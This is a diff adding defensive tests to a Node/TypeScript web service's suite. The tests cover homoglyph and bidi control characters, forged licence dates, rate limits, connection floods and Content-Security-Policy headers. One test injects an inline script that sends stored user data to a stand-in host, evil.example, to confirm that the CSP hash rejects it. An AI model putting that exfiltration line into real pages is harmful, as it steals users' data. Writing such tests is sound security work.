@@ -1,11 +1,14 @@
 import assert from 'node:assert/strict';
+import crypto from 'node:crypto';
 import fs from 'node:fs';
+import http from 'node:http';
 import net from 'node:net';
 import os from 'node:os';
 import path from 'node:path';
 import { afterEach, describe, it } from 'node:test';
 import type { Config } from '../config.ts';
 import { openDatabase } from '../db/database.ts';
+import { inlineCode } from '../headers.ts';
 import { Outbox } from '../outbox.ts';
 import {
   DEPARTMENT_EMAILS,
@@ -15,6 +18,7 @@ import {
   companiesOf,
   createCompany,
   encodePairs,
+  licenceDates,
   listen,
   newUser,
   orderFields,
@@ -24,6 +28,7 @@ import {
   registrationSign,
   signedIn,
   smsSign,
+  spawnService,
   startService,
   type Session,
   type TestService,
@@ -83,6 +88,34 @@ describe('control characters in one-line texts', () => {
       assert.deepEqual(await outbox(app), []);
     });
   }
+
+  const unreadable: [string, string][] = [
+    ['a right-to-left override', 'Рахунок \u202eexe.fdp'],
+    ['an isolate', 'Рахунок \u2067عربي\u2069'],
+    ['nothing visible', '\u200b\u3164\u0301'],
+  ];
+  for (const [what, text] of unreadable) {
+    it(`refuse a user name and a mail subject holding ${what}`, async () => {
+      const app = await start();
+      const user = await newUser(app);
+      const email = 'ivan@example.com';
+      const form = { action: 'reg', name: text, email, phone: '+380501112299', sign: registrationSign(email) };
+      assert.equal((await postForm(app, '//reg_app.php', form)).body, 400);
+      assert.equal((await users()).length, 1);
+      const mail = signedIn(user, { email: DEPARTMENT_EMAILS[0]!, subject: text, message: 'Текст' });
+      const sent = (await apiGet(app, '/api/user/sendMail/', mail)).status;
+      assert.equal(sent, what === 'nothing visible' ? 200 : 400);
+    });
+  }
+
+  it('store a user name typed decomposed (NFD) composed, as one name', async () => {
+    const app = await start();
+    const email = 'ivan@example.com';
+    const name = 'Їжак Йосип'.normalize('NFD');
+    const form = { action: 'reg', name, email, phone: '+380501112299', sign: registrationSign(email) };
+    assert.equal((await postForm(app, '//reg_app.php', form)).body, 200);
+    assert.equal((await users())[0].name, 'Їжак Йосип');
+  });
 
   it('keep a message body of many lines', async () => {
     const app = await start();
@@ -146,6 +179,57 @@ describe('malformed requests', () => {
     assert.match(answer, /content-type: application\/json/i);
     assert.equal(JSON.parse(answer.split('\r\n\r\n')[1]!).status, 'error');
   });
+});
+
+describe('forged licence dates', () => {
+  const MONTH = 'Ліцензія на 1 місяць';
+  const YEAR = 'Ліцензія на 12 місяців';
+  const NO_TERM = 'Встановлення та налаштування';
+  const PRICES: Record<string, number> = { [MONTH]: 150, [YEAR]: 1200, [NO_TERM]: 500 };
+  /**
+   * What, the service's today, a licence already ordered (12 months), the variant, the latest term taken
+   * (none: every term is refused) and the terms refused.
+   */
+  const cases: [string, [number, number, number], string | undefined, string, string | undefined, string[]][] = [
+    ['a month from 31 January, rolled over to 3 March', [2027, 1, 31], undefined, MONTH, '03.03.2027', ['04.03.2027']],
+    ['a month from tomorrow, for a phone a day ahead', [2027, 2, 27], undefined, MONTH, '28.03.2027', ['29.03.2027']],
+    ['12 months from 29 February, 1 March', [2028, 2, 29], undefined, YEAR, '01.03.2029', ['02.03.2029']],
+    ['an early renewal, from the running licence', [2027, 1, 31], '31.01.2028', MONTH, '02.03.2028', ['03.03.2028']],
+    ['a variant without a term', [2027, 1, 31], undefined, NO_TERM, 'null', ['01.02.2027']],
+    [
+      'dates that are no days of the calendar, or far ahead',
+      [2027, 1, 31],
+      undefined,
+      MONTH,
+      undefined,
+      ['31.12.9999', '00.00.0000', '99.99.2030', '31.02.2030', '29.02.2027', '2027-03-03', '3.3.2027'],
+    ],
+  ];
+  for (const [what, [year, month, date], running, variant, latest, refused] of cases) {
+    it(`addProductToCompany takes ${latest ?? 'no term'} and refuses ${refused.join(', ')}: ${what}`, async () => {
+      service = await startService({}, { now: () => new Date(year, month - 1, date, 12).getTime() });
+      const { app } = service;
+      const user = await newUser(app);
+      const company = await createCompany(app, user, 'Фірма', '12345678');
+      const order = (name: string, term: string) =>
+        apiGet(app, '/api/user/addProductToCompany/', {
+          ...orderFields(user, company, term),
+          'product[name]': name,
+          'product[price]': PRICES[name]!,
+        });
+      const reported = async () => (await licenceDates(app, user, company))['M.E.Doc Звітність'];
+      if (running) assert.equal((await order(YEAR, running)).status, 200, 'the running licence');
+      for (const term of refused) {
+        const answer = await order(variant, term);
+        assert.deepEqual([answer.status, answer.body.status], [400, 'error'], term);
+      }
+      assert.equal(await reported(), running ?? null, 'no refused term reported');
+      if (latest) {
+        assert.equal((await order(variant, latest)).status, 200, latest);
+        assert.equal(await reported(), latest === 'null' ? '' : latest);
+      }
+    });
+  }
 });
 
 describe('cross-site form posts', () => {
@@ -240,6 +324,37 @@ describe('floods', () => {
     assert.equal((await outbox(service!.app)).length, 2);
   });
 
+  it('addresses of one IPv6 /64 share one login budget, and an IPv4 address mapped into IPv6 shares its own', async () => {
+    await start({ loginsPerClient: { max: 3, windowMs: window } });
+    const login = (remoteAddress: string) =>
+      service!.app.inject({
+        url: `/api/user/login/?${encodePairs({ username: '+380671112233', password: '+380671112233' })}`,
+        remoteAddress,
+      });
+    const statuses = async (addresses: string[]) => {
+      const answers: number[] = [];
+      for (const address of addresses) answers.push((await login(address)).statusCode);
+      return answers;
+    };
+    const subnet = Array.from({ length: 10 }, (_, i) => `2001:db8:7:1::${(i + 1).toString(16)}`);
+    assert.deepEqual(await statuses(subnet), [401, 401, 401, 429, 429, 429, 429, 429, 429, 429]);
+    assert.equal((await login('2001:db8:7:2::1')).statusCode, 401, 'the next /64 is another client');
+    assert.deepEqual(
+      await statuses(['198.51.100.7', '::ffff:198.51.100.7', '198.51.100.7', '::ffff:c633:6407']),
+      [401, 401, 401, 429],
+    );
+  });
+
+  it('a flood of SMS to other numbers does not make the service forget a number’s budget', async () => {
+    await start({ smsPerPhone: { max: 2, windowMs: window }, smsPerClient: { max: 100_000, windowMs: window } });
+    const sms = (phone: string) =>
+      form('//send_sms.php', { action: 'send', code: '1234', phone, sign: smsSign('1234') }, '10.0.0.1');
+    const victim = '+380501234567';
+    assert.deepEqual([(await sms(victim)).statusCode, (await sms(victim)).statusCode], [200, 200]);
+    for (let n = 0; n < 5100; n += 1) await sms(`+38063${String(n).padStart(7, '0')}`);
+    assert.equal((await sms(victim)).statusCode, 429);
+  });
+
   it('orders and department messages are bounded per user, in the JSON envelope', async () => {
     const app = await start({
       ordersPerUser: { max: 2, windowMs: window },
@@ -265,6 +380,42 @@ describe('floods', () => {
     );
     assert.equal((await mail(other)).status, 200);
     assert.equal((await outbox(app)).length, 5);
+  });
+
+  it('a user keeps only the newest device tokens, each of at most 512 characters', async () => {
+    const app = await start({ maxDeviceTokensPerUser: 3 });
+    const user = await newUser(app);
+    const send = async (token: string) =>
+      (await apiGet(app, '/api/user/sendToken/', signedIn(user, { os_type: 'android', token }))).status;
+    const tokens = async () =>
+      (await users()).flatMap((u: any) => u.device_tokens.map((t: any) => t.token as string)).sort();
+    for (const token of ['t1', 't2', 't3', 't4', 't1', 't5']) assert.equal(await send(token), 200);
+    assert.deepEqual(await tokens(), ['t1', 't4', 't5']);
+    assert.equal(await send('f'.repeat(513)), 400);
+    assert.equal(await send('f'.repeat(512)), 200);
+    assert.deepEqual(await tokens(), ['f'.repeat(512), 't1', 't5']);
+  });
+
+  it('a user creates at most MAX_ENTERPRISES_PER_USER enterprises, and at most NEW_ENTERPRISES_PER_USER a window', async () => {
+    const app = await start({ maxEnterprisesPerUser: 3, newEnterprisesPerUser: { max: 5, windowMs: window } });
+    const [user, other] = [await newUser(app), await newUser(app)];
+    const create = async (session: Session, mfo: string) =>
+      (
+        await apiGet(
+          app,
+          '/api/user/createCompany/',
+          signedIn(session, { user_id: session.user_id, title: 'Фірма', mfo }),
+        )
+      ).status;
+    const statuses: number[] = [];
+    for (const n of [1, 2, 3, 4]) statuses.push(await create(user, `1000000${n}`));
+    assert.deepEqual(statuses, [200, 200, 200, 403]);
+    const [first] = await companiesOf(app, user);
+    const deleted = signedIn(user, { user_id: user.user_id, all: 0, company_id: first.company_id });
+    assert.equal((await apiGet(app, '/api/user/deleteCompany', deleted)).status, 200);
+    assert.deepEqual([await create(user, '10000005'), await create(user, '10000006')], [200, 429]);
+    assert.equal(await create(other, '10000007'), 200);
+    assert.equal((await companiesOf(app, user)).length, 3);
   });
 
   it('the outbox reports a flood that pushes out messages of the last hour', () => {
@@ -332,6 +483,263 @@ describe('slow clients', () => {
     assert.ok(slow.every(({ socket }) => socket.destroyed));
     assert.equal(service!.app.server.listening, false);
   });
+});
+
+describe('connection floods', () => {
+  /** Connections from `localAddress` that send nothing, once each is open or refused. */
+  const idle = async (base: string, localAddress: string, count: number) => {
+    const sockets = await Promise.all(
+      Array.from(
+        { length: count },
+        () =>
+          new Promise<net.Socket>((resolve) => {
+            const socket = net.connect({ port: Number(new URL(base).port), host: '127.0.0.1', localAddress });
+            socket.on('error', () => {});
+            socket.once('connect', () => resolve(socket));
+            socket.once('close', () => resolve(socket));
+          }),
+      ),
+    );
+    await new Promise((resolve) => setTimeout(resolve, 200));
+    return sockets;
+  };
+  const stillOpen = (sockets: net.Socket[]) => sockets.filter((socket) => !socket.destroyed).length;
+
+  /** The status of a GET, or the error that ended it; a request unanswered in 5 s counts as an error. */
+  const get = (base: string, path: string, options: { localAddress: string; agent?: http.Agent }) =>
+    new Promise<number | string>((resolve) => {
+      const request = http.get(`${base}${path}`, { agent: false, ...options, timeout: 5000 }, (response) => {
+        response.resume();
+        response.once('end', () => resolve(response.statusCode ?? 0));
+      });
+      request.once('timeout', () => request.destroy(new Error('no answer')));
+      request.once('error', (error: NodeJS.ErrnoException) => resolve(error.code ?? error.message));
+    });
+
+  it(
+    'one address holding many idle connections leaves the others served, at the descriptor limit too',
+    {
+      timeout: 60_000,
+    },
+    async () => {
+      const www = fs.mkdtempSync(path.join(os.tmpdir(), 'tarnel-www-'));
+      fs.writeFileSync(path.join(www, 'settings.json'), '{"formSigningKey":"k"}');
+      const running = await spawnService(
+        { WWW_DIR: www, MAX_CONNECTIONS_PER_CLIENT: '50', KEEP_ALIVE_SECONDS: '60' },
+        { openFiles: 256 },
+      );
+      const kept = new http.Agent({ keepAlive: true, maxSockets: 1 });
+      const floods: net.Socket[] = [];
+      try {
+        const early = { localAddress: '127.0.0.3', agent: kept };
+        assert.equal(await get(running.base, '/settings.json', early), 200);
+        floods.push(...(await idle(running.base, '127.0.0.2', 400)));
+        assert.equal(await get(running.base, '/settings.json', { localAddress: '127.0.0.4' }), 200);
+        assert.equal(stillOpen(floods), 50);
+        for (let n = 10; n < 20; n += 1) floods.push(...(await idle(running.base, `127.0.0.${n}`, 50)));
+        assert.ok(stillOpen(floods) < 256, 'the total stays below the descriptor limit');
+        assert.equal(await get(running.base, '/settings.json', early), 200, 'files still open for a client served');
+      } finally {
+        floods.forEach((socket) => socket.destroy());
+        kept.destroy();
+        await running.stop();
+        fs.rmSync(www, { recursive: true, force: true });
+      }
+    },
+  );
+
+  it('closes a connection left idle after its answer, and one that never sends a request', async () => {
+    await start({ keepAliveMs: 300, headersTimeoutMs: 300 });
+    const base = await listen(service!);
+    const open = () => {
+      const socket = net.connect(Number(new URL(base).port), '127.0.0.1');
+      socket.on('data', () => {});
+      const closed = Promise.race([
+        new Promise((resolve) => socket.once('close', () => resolve('closed'))),
+        new Promise((resolve) => setTimeout(() => resolve('still open after 3 s'), 3000)),
+      ]);
+      return { socket, closed };
+    };
+    const [kept, silent] = [open(), open()];
+    kept.socket.write(`GET /settings.json HTTP/1.1\r\nHost: ${new URL(base).host}\r\n\r\n`);
+    const answer = await new Promise((resolve) => kept.socket.once('data', (data) => resolve(String(data))));
+    assert.match(String(answer), /^HTTP\/1\.1 404 /);
+    assert.deepEqual(await Promise.all([kept.closed, silent.closed]), ['closed', 'closed']);
+    kept.socket.destroy();
+    silent.socket.destroy();
+  });
+});
+
+describe('browser headers', () => {
+  const EARLY = "window.early = fetch('settings.json');";
+  const LOADER = "document.querySelectorAll('link[data-media]').forEach(function (l) { l.media = 'all'; });";
+  const HANDLER = "this.media='all'";
+  const page = (early: string) =>
+    `<!doctype html><html><head><script>${early}</script>` +
+    "<!-- <script>alert('left out')</script> -->" +
+    `<link rel="stylesheet" href="styles.css" media="print" onload="${HANDLER}">` +
+    '<script src="main.js" type="module"></script></head>' +
+    `<body><p title="a > b">App</p><script>${LOADER}</script></body></html>`;
+  const hash = (code: string) => `'sha256-${crypto.createHash('sha256').update(code).digest('base64')}'`;
+  const directives = (policy: unknown) =>
+    new Map(
+      String(policy)
+        .split(';')
+        .map((directive) => directive.trim().split(/\s+/))
+        .map(([name = '', ...sources]) => [name, sources]),
+    );
+
+  let www: string;
+  const startWithApp = async (early = EARLY) => {
+    www ??= fs.mkdtempSync(path.join(os.tmpdir(), 'tarnel-www-'));
+    fs.writeFileSync(path.join(www, 'index.html'), page(early));
+    fs.writeFileSync(path.join(www, 'main.js'), 'export {};');
+    fs.writeFileSync(
+      path.join(www, 'settings.json'),
+      JSON.stringify({ serviceBaseUrl: 'https://service.tarnel.example', formSigningKey: 'k' }),
+    );
+    return startService({ wwwDir: www });
+  };
+  afterEach(() => {
+    if (www) fs.rmSync(www, { recursive: true, force: true });
+    www = undefined!;
+  });
+
+  it('each kind of answer forbids sniffing, framing and referrers, and carries the policy of the app or the console', async () => {
+    service = await startWithApp();
+    const base = await listen(service);
+    const user = await newUser(service.app);
+    const asked: [string, () => Promise<Headers | Record<string, unknown>>, 'app' | 'dev' | 'none'][] = [
+      ['the app', () => fetched('/'), 'app'],
+      ['a file of the app', () => fetched('/main.js'), 'app'],
+      ['settings.json', () => fetched('/settings.json'), 'app'],
+      ['a picture', () => fetched('/media/news-bas.svg'), 'app'],
+      ['an operation', () => fetched(`/api/user/getGroups/?${encodePairs(signedIn(user))}`), 'app'],
+      ['a refused operation', () => fetched('/api/user/getGroups/'), 'app'],
+      ['HEAD on an operation', () => fetched('/api/user/getGroups/', { method: 'HEAD' }), 'app'],
+      [
+        'a form post',
+        () =>
+          fetched('//send_sms.php', {
+            method: 'POST',
+            headers: { 'content-type': FORM_CONTENT_TYPE },
+            body: 'action=send',
+          }),
+        'app',
+      ],
+      ['an unknown address', () => fetched('/nowhere'), 'app'],
+      ['a malformed address', () => fetched('/api/user/getGroups%ZZ/'), 'none'],
+      ['the dev console', () => fetched('/dev/'), 'dev'],
+      ['the dev console named twice-slashed', () => fetched('//dev/'), 'dev'],
+      ['the dev API', () => fetched('/dev/api/users'), 'dev'],
+      [
+        'a dev address refused for its name',
+        () => fetched('/dev/api/users', { headers: { host: 'evil.example' } }),
+        'dev',
+      ],
+      ['the push stream', () => fetched('/dev/push/stream'), 'dev'],
+      ['an unreadable request', () => raw('GET /\x01 HTTP/1.1\r\n\r\n'), 'none'],
+      ['a request without Host', () => raw('GET / HTTP/1.1\r\nConnection: close\r\n\r\n'), 'app'],
+    ];
+    async function fetched(url: string, init: RequestInit = {}) {
+      const abort = new AbortController();
+      const response = await fetch(`${base}${url}`, { ...init, signal: abort.signal });
+      abort.abort();
+      return response.headers;
+    }
+    function raw(text: string) {
+      return new Promise<Record<string, unknown>>((resolve) => {
+        const socket = net.connect(Number(new URL(base).port), '127.0.0.1', () => socket.write(text));
+        let data = '';
+        socket.setEncoding('utf8');
+        socket.on('data', (chunk) => (data += String(chunk)));
+        socket.on('end', () =>
+          resolve(
+            Object.fromEntries(
+              data
+                .split('\r\n\r\n')[0]!
+                .split('\r\n')
+                .slice(1)
+                .map((line) => [line.split(':')[0]!.toLowerCase(), line.slice(line.indexOf(':') + 1).trim()]),
+            ),
+          ),
+        );
+      });
+    }
+    const header = (headers: Headers | Record<string, unknown>, name: string) =>
+      headers instanceof Headers ? headers.get(name) : headers[name];
+    for (const [what, ask, policy] of asked) {
+      const headers = await ask();
+      assert.deepEqual(
+        ['x-content-type-options', 'referrer-policy', 'x-frame-options'].map((name) => header(headers, name)),
+        ['nosniff', 'no-referrer', 'DENY'],
+        what,
+      );
+      const csp = directives(header(headers, 'content-security-policy'));
+      assert.deepEqual(csp.get('frame-ancestors'), ["'none'"], `${what}: framing`);
+      assert.deepEqual(csp.get('default-src'), [policy === 'app' ? "'self'" : "'none'"], `${what}: policy`);
+      assert.equal(csp.has('script-src'), policy !== 'none', `${what}: scripts`);
+    }
+  });
+
+  it('the app’s policy allows the inline scripts and handler of the index.html served, by hash, and nothing else inline', async () => {
+    service = await startWithApp();
+    const base = await listen(service);
+    const policy = directives((await fetch(`${base}/`)).headers.get('content-security-policy'));
+    assert.deepEqual(
+      [...policy.get('script-src')!].sort(),
+      ["'self'", "'unsafe-hashes'", hash(EARLY), hash(LOADER), hash(HANDLER)].sort(),
+    );
+    const services = ["'self'", base, 'https://service.tarnel.example'];
+    assert.deepEqual(policy.get('connect-src'), services);
+    assert.deepEqual(policy.get('img-src'), ["'self'", 'data:', ...services.slice(1)]);
+    for (const [name, sources] of [
+      ['default-src', ["'self'"]],
+      ['worker-src', ["'self'"]],
+      ['manifest-src', ["'self'"]],
+      ['object-src', ["'none'"]],
+      ['base-uri', ["'self'"]],
+      ['frame-ancestors', ["'none'"]],
+    ] as const) {
+      assert.deepEqual(policy.get(name), sources, name);
+    }
+  });
+
+  it('a page whose inline script was changed is not allowed by the hash of the one served before', async () => {
+    service = await startWithApp();
+    const injected = `${EARLY} fetch('https://evil.example/?' + localStorage.getItem('record:User'));`;
+    const changed = await startWithApp(injected);
+    const policyOf = async (running: TestService) =>
+      (await running.app.inject({ method: 'GET', url: '/' })).headers['content-security-policy'];
+    try {
+      const old = String(await policyOf(service));
+      assert.ok(old.includes(hash(EARLY)));
+      assert.ok(!old.includes(hash(injected)), 'the policy made from the page as it was');
+      const now = String(await policyOf(changed));
+      assert.ok(now.includes(hash(injected)) && !now.includes(hash(EARLY)), 'a service started on the new page');
+      assert.ok(!/'unsafe-inline'/.test(directives(now).get('script-src')!.join(' ')));
+    } finally {
+      await changed.close();
+    }
+  });
+
+  const pages: [string, string, string[], string[]][] = [
+    ['an inline script and one from a file', '<script>a()</script><script src="b.js"></script>', ['a()'], []],
+    ['a script left in a comment', '<!-- <script>a()</script> --><script>b()</script>', ['b()'], []],
+    ['capitals and attributes', '<SCRIPT type="module">a()</SCRIPT >', ['a()'], []],
+    ['handlers in either quotes and bare', `<img onerror="a()" onload='b()' onclick=c()>`, [], ['a()', 'b()', 'c()']],
+    [
+      'a handler with character references',
+      '<link onload="this.media=&#39;all&#39;&amp;&#x26;">',
+      [],
+      ["this.media='all'&&"],
+    ],
+    ['a ">" inside an attribute', '<p title="x > onclick=no()" onclick="yes()">', [], ['yes()']],
+    ['handler text inside a script', '<script>x = "<b onclick=no()>"</script>', ['x = "<b onclick=no()>"'], []],
+  ];
+  for (const [what, html, scripts, handlers] of pages) {
+    it(`finds the inline code of a page with ${what}`, () => assert.deepEqual(inlineCode(html), { scripts, handlers }));
+  }
 });
 
 describe('the dev console on a network', () => {
